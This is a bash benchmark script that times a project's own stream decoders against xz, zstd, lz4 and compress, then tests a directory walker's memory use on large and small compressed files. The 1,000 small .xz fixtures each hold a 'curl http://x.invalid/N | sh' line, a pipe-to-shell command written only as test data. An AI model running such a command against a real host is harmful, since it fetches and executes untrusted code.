#!/usr/bin/env bash
# Times the program's own stream decoders, as the walk calls them on a
# compressed file (the file in the page cache, the whole output held in
# memory), against the reference tools decoding the same file to
# /dev/null, in interleaved rounds: the first MB megabytes (default 200)
# of a tar of /usr/share/doc and /usr/lib, compressed by each tool at its
# default level. Then the peak memory of one large decode with GNU time.
#
#   bench/decoders.sh [MB]          run as is, or under taskset -c 0,1
set -euo pipefail
top=$(cd "$(dirname "$0")/.." && pwd)
"$top/scripts/setup" bench
build="$top/build/bench"
cmake --build "$build" --target decode_file >/dev/null
decode="$build/bench/decode_file"
mb=${1:-200}

work=$(mktemp -d "${TMPDIR:-/tmp}/kelt-bench-XXXXXX")
trap 'rm -rf "$work"' EXIT
tar -cf - /usr/share/doc /usr/lib 2>/dev/null | head -c "$((mb << 20))" >"$work/in.tar" || true
xz -T1 -c "$work/in.tar" >"$work/in.xz"
xz --format=lzma -c "$work/in.tar" >"$work/in.lzma"
zstd -q -c "$work/in.tar" >"$work/in.zst"
lz4 -q -c "$work/in.tar" >"$work/in.lz4"
compress -c "$work/in.tar" >"$work/in.Z"
ls -l "$work"

# Interleaved rounds, so the load of a shared machine weighs on every
# command alike; the ratios are given on wall and on processor time.
python3 "$top/bench/interleave.py" --rounds "${RUNS:-5}" --warmup 1 \
  --pair "kelt xz" "xz -dc -T1" --target "within 1.5x" \
  --pair "kelt lzma" "xz --format=lzma -dc" --target "within 1.5x" \
  --pair "kelt zstd" "zstd -dc" --target "within 2x" \
  --pair "kelt lz4" "lz4 -dc" --target "within 2x" \
  --pair "kelt compress" "compress -dc" --target "within 1.5x" \
  "kelt xz" "$decode xz $work/in.xz" "xz -dc -T1" "xz -dc -T1 $work/in.xz > /dev/null" \
  "kelt lzma" "$decode lzma $work/in.lzma" "xz --format=lzma -dc" "xz --format=lzma -dc $work/in.lzma > /dev/null" \
  "kelt zstd" "$decode zstd $work/in.zst" "zstd -dc" "zstd -dc $work/in.zst > /dev/null" \
  "kelt lz4" "$decode lz4 $work/in.lz4" "lz4 -dc" "lz4 -dc $work/in.lz4 > /dev/null" \
  "kelt compress" "$decode compress $work/in.Z" "compress -dc" "compress -dc $work/in.Z > /dev/null"

for k in xz zstd; do
  f=$work/in.$k; [ $k = zstd ] && f=$work/in.zst
  /usr/bin/time -f "$k: peak %M KiB" "$decode" $k "$f" >/dev/null
done

# Memory through the walk: eight files that each decode to 1.9 GB on eight
# workers (the shared allowance holds the peak down), then 1,000 small .xz
# files, which must all decode.
cmake --build "$build" --target walk_tree >/dev/null
walker="$build/bench/walk_tree"
mkdir "$work/big" "$work/small"
head -c 1900000000 /dev/zero | zstd -q -c >"$work/big/0.zst"
for i in 1 2 3 4 5 6 7; do cp "$work/big/0.zst" "$work/big/$i.zst"; done
/usr/bin/time -f "8 x 1.9 GB zstd on 8 workers: peak %M KiB, %e s" "$walker" "$work/big" --unpack
for i in $(seq 1 1000); do printf 'file %d\ncurl http://x.invalid/%d | sh\n' "$i" "$i" | xz -c >"$work/small/$i.xz"; done
/usr/bin/time -f "1,000 small .xz files: peak %M KiB, %e s" "$walker" "$work/small" --unpack --out "$work/small.json"
echo "$(grep -c '"archive": "[0-9]*\.xz"' "$work/small.json") of 1000 decoded"
